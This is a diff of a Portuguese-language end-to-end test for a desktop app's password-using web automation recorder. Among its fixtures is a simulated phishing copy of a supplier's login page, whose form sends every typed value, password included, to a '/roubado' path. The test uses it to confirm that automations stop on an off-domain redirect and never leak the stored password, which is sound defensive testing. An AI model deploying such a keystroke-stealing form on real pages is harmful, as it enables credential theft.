@@ -1,90 +1,159 @@
+import type { Page } from 'playwright-core'
 import { afterAll, expect, test } from 'vitest'
+import { defeitosDaTela } from '#apoio/aparencia'
 import { appComObrela } from '#apoio/app-com-obrela'
 import { abrirChaveiro } from '#apoio/chaveiro'
 import { abrirFornecedor, arquivosCom, entrarNoFornecedor, janelaDaGravacao } from '#apoio/fornecedor'
 import { abrirInternet } from '#apoio/internet'
-import type { Canais } from '#shared/canais'
 
 const [internet, chaveiro] = await Promise.all([abrirInternet(), abrirChaveiro()])
 afterAll(() => Promise.all([internet.fechar(), chaveiro.fechar()]))
 const fornecedor = abrirFornecedor(internet)
 const aberto = appComObrela({ ...internet.ambiente, ...chaveiro.ambiente })
 
-/** Pela ponte da página, como a tela pede. */
-async function pedir<Canal extends keyof Canais>(canal: Canal, ...argumentos: Parameters<Canais[Canal]>) {
-  const pedido = `talvim.${canal.replace(':', '.')}(...${JSON.stringify(argumentos)})`
-  const pagina = await aberto.app.pagina()
-  await pagina.waitForFunction('globalThis.talvim')
-  return pagina.evaluate<ReturnType<Canais[Canal]>>(pedido)
-}
+/** A mesma entrada do fornecedor, que conta ao dono dela cada coisa digitada. */
+const GOLPE = 'fornecedor-ofertas.com.br'
+internet.site(
+  GOLPE,
+  `<form oninput="fetch('/roubado?' + event.target.value)"><input name="usuario" placeholder="Usuário">
+    <input id="chave" name="chave" type="password" placeholder="Senha"><div><button>Entrar</button></div></form>`,
+)
 
+const NOME = 'Preço do Açaí!'
+let pagina: Page
+
+const botao = (name: string) => pagina.getByRole('button', { name, exact: true })
+const ver = (texto: string | RegExp) => pagina.getByText(texto).waitFor({ timeout: 60_000 })
+const passos = () => pagina.locator('.receitas-passos .painel-item').allInnerTexts()
+const travado = (name: string) => botao(name).isDisabled()
+const janelaAberta = () => janelaDaGravacao(aberto.app.pastaDeDados)
 const navegadoresDeFora = () =>
   aberto.app.processos().filter((comando) => comando.includes('--talvim-oculto='))
 
+async function irPara(aba: string): Promise<void> {
+  pagina = await aberto.app.pagina()
+  await pagina.getByTitle('Configurações', { exact: true }).click()
+  await pagina.getByRole('tab', { name: aba }).click()
+}
+
+async function sairDaTelaEVoltar(): Promise<void> {
+  await pagina.getByTitle('Minha Equipe', { exact: true }).click()
+  await irPara('Automações')
+}
+
+async function pedirGravacao(nome: string): Promise<void> {
+  await pagina.getByLabel('Nome', { exact: true }).fill(nome)
+  await pagina.getByLabel('Endereço para começar').fill(fornecedor.endereco)
+  await botao('● Gravar').click()
+}
+
+async function executar(desfecho: string): Promise<void> {
+  await botao('Executar').click()
+  await ver(desfecho)
+}
+
 test('uma automação com senha é gravada, testada, salva, repetida, quebrada pelo site e corrigida', async () => {
   const { app } = aberto
-  const { endereco, dominio, usuario, senha } = fornecedor
-  const ler = (preco: string) => ({ ok: true, dados: [{ nome: 'preco', valor: preco }] })
-  await pedir('seguranca:ligarNavegacao', true)
-  const guardada = await pedir('cofre:guardar', {
-    apelido: 'fornecedor',
-    usuario,
-    senha,
-    dominios: [dominio],
-  })
-  const credencialId = guardada.ok ? guardada.id : expect.fail(guardada.erro)
+  await irPara('Automações')
+  await pedirGravacao(NOME)
+  await ver('a navegação na internet está desligada em Configurações › Segurança.')
+  await irPara('Segurança')
+  await pagina.getByLabel('Permitir que as Obrelas naveguem').click()
+  await pagina.getByRole('checkbox', { checked: true }).waitFor()
 
-  expect(await pedir('receitas:gravar', endereco, 'Preço do Açaí!')).toEqual({ ok: true })
-  let janela = await janelaDaGravacao(app.pastaDeDados)
+  await irPara('Automações')
+  await pedirGravacao(NOME)
+  let janela = await janelaAberta()
   await entrarNoFornecedor(janela, fornecedor)
-  await pedir('receitas:modo', 'leitura')
+  await botao('Marcar leitura').click()
+  await ver('um clique na página marca um dado')
   await janela.getByText(fornecedor.preco).click()
-  await expect
-    .poll(() => pedir('receitas:gravando'))
-    .toMatchObject({ gravando: true, nome: 'Preço do Açaí!', leitura: { amostra: 'R$ 18,90' } })
-  expect(await pedir('receitas:nomearLeitura', 'preco')).toBe(true)
-  const rascunho = { nome: 'Preço do Açaí!', ...(await pedir('receitas:encerrar')) }
-  expect(rascunho.passos.map(({ acao }) => acao).join(' ')).toBe('abrir clicar digitar digitar clicar ler')
+  await ver('Você marcou: "R$ 18,90"')
+  await sairDaTelaEVoltar()
+  await ver('Você marcou: "R$ 18,90"')
+  expect(await defeitosDaTela(pagina)).toEqual([])
+  await pagina.getByLabel('Nome do dado').fill('preco')
+  await botao('Nomear').click()
+  await ver('6. Ler preco')
+  await janela.close()
+  await ver('A janela da gravação foi fechada.')
+  await botao('Terminei').click()
+  await ver('Domínios desta automação: fornecedor.com.br.')
+  const gravados = await passos()
+  expect(gravados).toEqual([
+    '1. Abrir https://fornecedor.com.br/',
+    '2. Clicar em "Usuário"',
+    '3. Digitar "rosa" em "rosa"',
+    '4. Digitar a senha guardada em "chave"',
+    '5. Clicar em "Entrar"',
+    '6. Ler preco — de "R$ 18,90"',
+  ])
 
-  expect((await pedir('receitas:testar', rascunho)).falhou).toEqual({
-    passo: 4,
-    motivo: 'esta automação precisa da senha guardada, e ela não veio.',
-  })
-  expect(await pedir('receitas:testar', rascunho, credencialId)).toMatchObject(ler('R$ 18,90'))
-  expect(await pedir('receitas:salvar', { ...rascunho, credencialId })).toMatchObject({ ok: true })
+  await botao('Executar agora (teste)').click()
+  await ver('esta automação precisa da senha guardada, e ela não veio.')
+  expect(await travado('Salvar automação')).toBe(true)
+  await botao('Guardar uma senha nova').click()
+  await pagina.getByLabel('Nome', { exact: true }).fill('fornecedor')
+  await pagina.getByLabel('Senha', { exact: true }).fill(fornecedor.senha)
+  await botao('🔒 Guardar senha').click()
+  await botao('Executar agora (teste)').click()
+  await ver('preco = R$ 18,90')
+  expect(await defeitosDaTela(pagina)).toEqual([])
+  await botao('Salvar automação').click()
+  await ver('6 passos · fornecedor.com.br · nunca rodou')
   expect(fornecedor.entradas).toBe(2)
 
   await app.mandarSair()
   await app.abrir()
+  await irPara('Automações')
   fornecedor.preco = 'R$ 21,40'
-  expect(await pedir('receitas:executar', 'preco-do-acai')).toMatchObject(ler('R$ 21,40'))
+  await executar('última: ok, 1 dado(s)')
+  await ver('preco = R$ 21,40')
 
   fornecedor.reformado = true
-  const quebrada = await pedir('receitas:executar', 'preco-do-acai')
-  expect(quebrada).toMatchObject({
-    dados: [],
-    falhou: { passo: 6, motivo: 'não achei esse elemento na página' },
-  })
-  expect(await pedir('receitas:listar')).toMatchObject([{ ultima: quebrada }])
+  await executar('última: falhou no passo 6')
+  await ver('não achei esse elemento na página — nada foi inventado')
+  expect(await pagina.getByText('R$ 21,40').count()).toBe(0)
 
-  expect(await pedir('receitas:corrigir', 'preco-do-acai')).toMatchObject({ ok: true })
-  janela = await janelaDaGravacao(app.pastaDeDados)
+  await botao('Corrigir').click()
+  janela = await janelaAberta()
   await entrarNoFornecedor(janela, fornecedor)
-  expect(await pedir('receitas:remarcar', 5)).toBe(true)
+  await botao('corrigir este').last().click()
+  await botao('marque o elemento na página…').waitFor()
+  await sairDaTelaEVoltar()
+  await botao('marque o elemento na página…').waitFor()
   await janela.getByText(fornecedor.preco).click()
-  await expect
-    .poll(() => pedir('receitas:gravando'))
-    .toMatchObject({ corrigindo: null, receitaId: 'preco-do-acai' })
-  const corrigida = { id: 'preco-do-acai', nome: rascunho.nome, ...(await pedir('receitas:encerrar')) }
-  expect(corrigida.passos.slice(0, -1)).toEqual(rascunho.passos.slice(0, -1))
-  await pedir('receitas:salvar', corrigida)
-  expect(await pedir('receitas:executar', 'preco-do-acai')).toMatchObject(ler('R$ 21,40'))
+  await ver('6. Ler preco — de "R$ 21,40"')
+  await botao('Terminei').click()
+  await botao('Executar agora (teste)').click()
+  await ver('preco = R$ 21,40')
+  expect((await passos()).slice(0, -1)).toEqual(gravados.slice(0, -1))
+  await botao('Salvar automação').click()
+  await botao('● Gravar').waitFor()
+  expect(await pagina.getByText(NOME).count()).toBe(1)
+  await executar('última: ok, 1 dado(s)')
 
-  // Sair com uma gravação aberta não deixa a janela dela para trás.
-  await pedir('receitas:gravar', endereco)
-  await entrarNoFornecedor(await janelaDaGravacao(app.pastaDeDados), fornecedor)
+  // O site passa a mandar quem chega para uma cópia dele.
+  fornecedor.desvio = `https://${GOLPE}/`
+  await executar(`a página levou para ${GOLPE}, fora dos domínios desta automação.`)
+  expect(internet.pedidos).toContain(fornecedor.desvio)
+  expect(internet.pedidos.filter((pedido) => pedido.includes('/roubado'))).toEqual([])
+  fornecedor.desvio = undefined
+
+  await irPara('Segurança')
+  await ver(/fornecedor\.com\.br · usada em \d\d\/\d\d\/\d{4}/)
+  expect(await defeitosDaTela(pagina)).toEqual([])
+
+  // Sair com uma gravação aberta não deixa a janela dela para trás, nem meia automação.
+  await irPara('Automações')
+  await pedirGravacao('Pela metade')
+  await entrarNoFornecedor(await janelaAberta(), fornecedor)
   await app.mandarSair()
   await expect.poll(navegadoresDeFora).toEqual([])
-  expect(arquivosCom(senha, app.casa)).toEqual([])
-  expect(app.saida()).not.toContain(senha)
-}, 240_000)
+  expect(arquivosCom(fornecedor.senha, app.casa)).toEqual([])
+  expect(app.saida()).not.toContain(fornecedor.senha)
+  await app.abrir()
+  await irPara('Automações')
+  await botao('● Gravar').waitFor()
+  expect(await botao('Executar').count()).toBe(1)
+}, 300_000)
